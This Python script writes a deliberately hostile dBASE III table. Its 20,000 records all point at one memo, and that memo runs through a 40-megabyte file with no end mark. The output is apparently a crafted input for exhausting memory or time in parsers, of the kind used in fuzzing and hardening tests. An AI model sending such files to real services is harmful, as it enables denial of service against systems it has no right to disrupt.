#!/usr/bin/env python3
"""Writes a hostile dBASE III table: ROWS records that all point at one memo
that has no end mark, in a memo file of MEGABYTES.

usage: shared_memo.py FOLDER [ROWS] [MEGABYTES]
"""
import os
import struct
import sys


def main():
    if len(sys.argv) < 2:
        sys.exit(__doc__)
    folder = sys.argv[1]
    rows = int(sys.argv[2]) if len(sys.argv) > 2 else 20000
    megabytes = int(sys.argv[3]) if len(sys.argv) > 3 else 40
    os.makedirs(folder, exist_ok=True)
    fields = [(b"ID", b"N", 6, 0), (b"NOTE", b"M", 10, 0)]
    record_length = 1 + sum(f[2] for f in fields)
    header_length = 32 + 32 * len(fields) + 1
    with open(os.path.join(folder, "shared.dbf"), "wb") as dbf:
        dbf.write(struct.pack("<BBBBIHH20x", 0x83, 124, 1, 1, rows, header_length, record_length))
        for name, kind, size, decimals in fields:
            dbf.write(struct.pack("<11sc4xBB14x", name, kind, size, decimals))
        dbf.write(b"\r")
        for i in range(rows):
            dbf.write(b" " + b"%6d" % (i + 1) + b"%10d" % 1)
        dbf.write(b"\x1a")
    blocks = megabytes * 2048  # of 512 bytes
    with open(os.path.join(folder, "shared.dbt"), "wb") as dbt:
        dbt.write(struct.pack("<I", blocks + 1) + bytes(12) + b"\x03" + bytes(495))
        chunk = b"x" * (1 << 20)
        for _ in range(megabytes):
            dbt.write(chunk)


if __name__ == "__main__":
    main()
